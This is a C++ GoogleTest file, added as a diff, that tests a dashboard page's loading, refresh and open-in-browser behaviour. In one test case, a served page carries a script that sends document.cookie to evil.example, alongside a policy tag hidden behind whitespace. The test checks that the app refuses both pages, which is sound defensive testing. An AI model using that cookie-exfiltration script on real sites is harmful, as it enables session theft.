@@ -1,0 +1,233 @@
+#include <gtest/gtest.h>
+
+#include <chrono>
+#include <atomic>
+#include <filesystem>
+
+#include "../views/view_harness.hpp"  // NOLINT: the views harness is shared by folder
+#include "core/fs.hpp"
+#include "state/changes.hpp"
+#include "theme/theme.hpp"
+#include "ui/kit/root.hpp"
+#include "ui/services.hpp"
+#include "views/pages/dashboard/dashboard_page.hpp"
+
+namespace {
+
+namespace fs = std::filesystem;
+using test_support::Request;
+using test_support::Response;
+using views::pages::dashboard::DashboardPage;
+using views::pages::dashboard::DashboardPageEvent;
+using namespace std::chrono_literals;
+
+std::int64_t now_ms() {
+  return std::chrono::duration_cast<std::chrono::milliseconds>(std::chrono::system_clock::now().time_since_epoch())
+      .count();
+}
+
+std::string seed(std::string extra = "") {
+  return R"({"dashboards": {"w1": [{"id": "d1", "workspaceId": "w1", "title": "Release health", "icon": "*",
+      "conversationId": "c1", "createdAt": 1, "updatedAt": )" +
+         std::to_string(now_ms() - 5 * 60'000) + extra + R"(}]},
+    "dashboard-pages": {"d1": "<!DOCTYPE html><meta http-equiv=\"Content-Security-Policy\" content=\"default-src 'none'\"><h1>Health</h1>"}})";
+}
+
+class DashboardPageTest : public ::testing::Test {
+ protected:
+  void open(std::string id = "d1") {
+    window = h.t.open_any({1000, 700}, [&](ui::Window& w, ui::App& app) {
+      view = app.new_view<DashboardPage>([&](auto& cx) { return DashboardPage(id, views::host_api(app), cx); });
+      root = ui::kit::make_root(w, app, ui::AnyView(*view));
+      return ui::AnyView(*root);
+    });
+    listener = h.app().new_view<int>([](auto&) { return 0; });
+    subscription = listener.update(h.app(), [&](int&, ui::Context<int>& cx) {
+      return cx.template subscribe<DashboardPageEvent>(*view, [&](int&, auto&, const DashboardPageEvent& e, auto&) {
+        events.push_back(e);
+      });
+    });
+  }
+  const DashboardPage& page() { return view->read(h.app()); }
+  bool shows(const std::string& text) {
+    return h.run_until([&] {
+      window->draw();
+      return window->find_text(text).has_value();
+    }, 10s);
+  }
+  std::vector<std::string> notices() {
+    std::vector<std::string> out;
+    for (const auto& n : root->read(h.app()).notifications()) out.push_back(n.message);
+    return out;
+  }
+  ui::FakeOpener& opener() { return static_cast<ui::FakeOpener&>(*h.app().services().opener); }
+  void light() {
+    theme::ThemeSetting s;
+    s.mode.kind = records::ThemeMode::Kind::Light;
+    theme::install_setting(h.app(), s, false);
+    window->window().refresh();
+  }
+  void save(const std::string& name) {
+    window->draw();
+    (void)window->save_png(VASDEL_BINARY_DIR "/views-dashboard-" + name + ".png");
+  }
+
+  views_test::ViewHarness h;
+  std::optional<ui::harness::TestWindow> window;
+  std::optional<ui::View<DashboardPage>> view;
+  std::optional<ui::View<ui::kit::Root>> root;
+  ui::View<int> listener;
+  std::optional<ui::Subscription> subscription;
+  std::vector<DashboardPageEvent> events;
+};
+
+std::string record(std::string extra) {
+  return R"({"id": "d1", "workspaceId": "w1", "title": "Release health", "createdAt": 1, "updatedAt": )" +
+         std::to_string(now_ms()) + extra + "}";
+}
+
+TEST_F(DashboardPageTest, LoadingThenTheRecordThenNotFoundWhenDeleted) {
+  // A host that fails leaves the page loading (its bare header, not "not found") and says nothing.
+  std::atomic<int> answer = 0;
+  h.host.route("GET", "/api/dashboards/{id}", [&](const Request&) {
+    switch (answer.load()) {
+      case 0: return Response::error(503, "busy");
+      case 1: return Response::json(record(R"(, "icon": "*", "conversationId": "c1")"));
+      case 2: return Response::json("{not json");
+      default: return Response::error(404, "no such dashboard");
+    }
+  });
+  open();
+  ASSERT_TRUE(h.run_until([&] { return h.requests_to("GET /api/dashboards/d1") >= 1; }));
+  h.t.run_for(100ms);
+  window->draw();
+  EXPECT_TRUE(window->find("crumb-0-Dashboard"));
+  EXPECT_TRUE(window->find("dashboard-loading"));
+  EXPECT_FALSE(window->find_text("Dashboard not found"));
+  EXPECT_TRUE(notices().empty());
+
+  answer = 1;
+  state::changes::bump_topic(state::changes::Topic::dashboards);
+  ASSERT_TRUE(shows("* Release health"));  // the icon, a blank, the title
+  EXPECT_TRUE(window->find_text("Updated just now"));
+  EXPECT_TRUE(window->find("dashboard-open"));
+  ASSERT_EQ(events.size(), 1u);
+  EXPECT_FALSE(events[0].open) << "the record's conversation is news to the root view";
+  save("shown");
+
+  // A malformed answer keeps the record; a 404 turns the page into "not found".
+  answer = 2;
+  const auto asked = h.requests_to("GET /api/dashboards/d1");
+  state::changes::bump_topic(state::changes::Topic::dashboards);
+  ASSERT_TRUE(h.run_until([&] { return h.requests_to("GET /api/dashboards/d1") > asked; }));
+  h.t.run_for(100ms);
+  EXPECT_TRUE(page().dashboard());
+  answer = 3;
+  state::changes::bump_topic(state::changes::Topic::dashboards);
+  ASSERT_TRUE(shows("Dashboard not found"));
+  EXPECT_TRUE(window->find_text("It may have been deleted."));
+  EXPECT_FALSE(page().dashboard());
+  EXPECT_TRUE(notices().empty());
+  save("not-found");
+  light();
+  save("not-found-light");
+}
+
+TEST_F(DashboardPageTest, RefreshSendsOneRequestAndWaitsForItsConversation) {
+  ASSERT_TRUE(h.host.seed(seed()));
+  open();
+  ASSERT_TRUE(shows("Updated 5m ago"));
+  // Two quick clicks: one request.
+  ASSERT_TRUE(window->click("dashboard-refresh"));
+  ASSERT_TRUE(window->click("dashboard-refresh"));
+  EXPECT_TRUE(page().refreshing());
+  ASSERT_TRUE(shows("Refreshing in its conversation\u2026"));
+  EXPECT_EQ(h.requests_to("POST /api/dashboards/d1/refresh"), 1u);
+  EXPECT_FALSE(page().refreshing());
+  // The host's record says a refresh is under way: the button stays dimmed and does nothing.
+  window->draw();
+  ASSERT_TRUE(window->click("dashboard-refresh"));
+  h.t.run_for(100ms);
+  EXPECT_EQ(h.requests_to("POST /api/dashboards/d1/refresh"), 1u);
+  save("refreshing");
+  light();
+  save("refreshing-light");
+}
+
+TEST_F(DashboardPageTest, AFailedRefreshSaysSoAndKeepsTheRecord) {
+  ASSERT_TRUE(h.host.seed(seed()));
+  h.host.route("POST", "/api/dashboards/{id}/refresh", [](const Request&) { return Response::error(409, "its conversation is busy"); });
+  open();
+  ASSERT_TRUE(shows("Updated 5m ago"));
+  ASSERT_TRUE(window->click("dashboard-refresh"));
+  ASSERT_TRUE(h.run_until([&] { return !notices().empty(); }));
+  EXPECT_EQ(notices()[0], "Could not refresh the dashboard: its conversation is busy");
+  EXPECT_FALSE(page().refreshing());
+  EXPECT_TRUE(page().dashboard());
+}
+
+TEST_F(DashboardPageTest, OpenInBrowserHandsOnlyTheWrappedFileToTheOpener) {
+  ASSERT_TRUE(h.host.seed(seed()));
+  open();
+  ASSERT_TRUE(shows("Updated 5m ago"));
+  ASSERT_TRUE(window->click("dashboard-open"));
+  ASSERT_TRUE(h.run_until([&] { return !opener().calls().empty(); }));
+  const auto call = opener().calls()[0];
+  EXPECT_EQ(call.kind, ui::FakeOpener::Call::Kind::Path);
+  const auto written = core::read_file(call.target);
+  ASSERT_TRUE(written);
+  EXPECT_TRUE(written->starts_with("<!DOCTYPE html><html><head><meta charset=\"utf-8\">"));
+  EXPECT_NE(written->find("&lt;h1&gt;Health&lt;/h1&gt;"), std::string::npos);
+  fs::remove(call.target);
+
+  // Hostile or missing pages: a notice, and nothing opened.
+  struct Case {
+    Response answer;
+    std::string notice;
+  };
+  const Case cases[] = {
+      {Response::text("<h1>hi</h1><script>fetch('https://evil.example/?'+document.cookie)</script>"),
+       "Could not open the page: This page came without its safety policy, so vasdel did not open it."},
+      {Response::text(std::string(5000, ' ') + R"(<meta http-equiv="content-security-policy" content="x">)"),
+       "Could not open the page: This page came without its safety policy, so vasdel did not open it."},
+      {Response::error(404, "no such dashboard page"), "Could not open the page: no such dashboard page"},
+      {Response::error(502, "bad gateway"), "Could not open the page: the server did not answer."},
+  };
+  for (const auto& c : cases) {
+    h.host.route("GET", "/api/dashboards/{id}/page", [answer = c.answer](const Request&) { return answer; });
+    const auto before = notices().size();
+    // The notices stack over the page; the action is what the button runs.
+    view->update(h.app(), [&](DashboardPage& p, auto& cx) { p.open_in_browser(window->window(), cx); });
+    ASSERT_TRUE(h.run_until([&] { return notices().size() > before; })) << c.notice;
+    EXPECT_EQ(notices().back(), c.notice);
+  }
+  EXPECT_EQ(opener().calls().size(), 1u);
+}
+
+TEST_F(DashboardPageTest, OpenConversationOnlyWhileItsConversationIsLive) {
+  ASSERT_TRUE(h.host.seed(seed()));
+  open();
+  ASSERT_TRUE(shows("Updated 5m ago"));
+  events.clear();
+  ASSERT_TRUE(window->click("dashboard-conversation"));  // not live: no action
+  h.t.run_for(50ms);
+  EXPECT_TRUE(events.empty());
+  view->update(h.app(), [](DashboardPage& p, auto& cx) { p.set_conversation_live(true, cx); });
+  window->draw();
+  ASSERT_TRUE(window->click("dashboard-conversation"));
+  ASSERT_EQ(events.size(), 1u);
+  ASSERT_TRUE(events[0].open);
+  EXPECT_EQ(*events[0].open, views::PageLocation(views::page_location::Conversation{"c1"}));
+
+  struct Conv {
+    std::string id;
+    bool archived;
+  };
+  const std::vector<Conv> listed = {{"c1", true}, {"c2", false}};
+  EXPECT_FALSE(views::pages::dashboard::conversation_is_live(std::string("c1"), listed));
+  EXPECT_TRUE(views::pages::dashboard::conversation_is_live(std::string("c2"), listed));
+  EXPECT_FALSE(views::pages::dashboard::conversation_is_live(std::string("c3"), listed));
+  EXPECT_FALSE(views::pages::dashboard::conversation_is_live(std::nullopt, listed));
+}
+
+}  // namespace
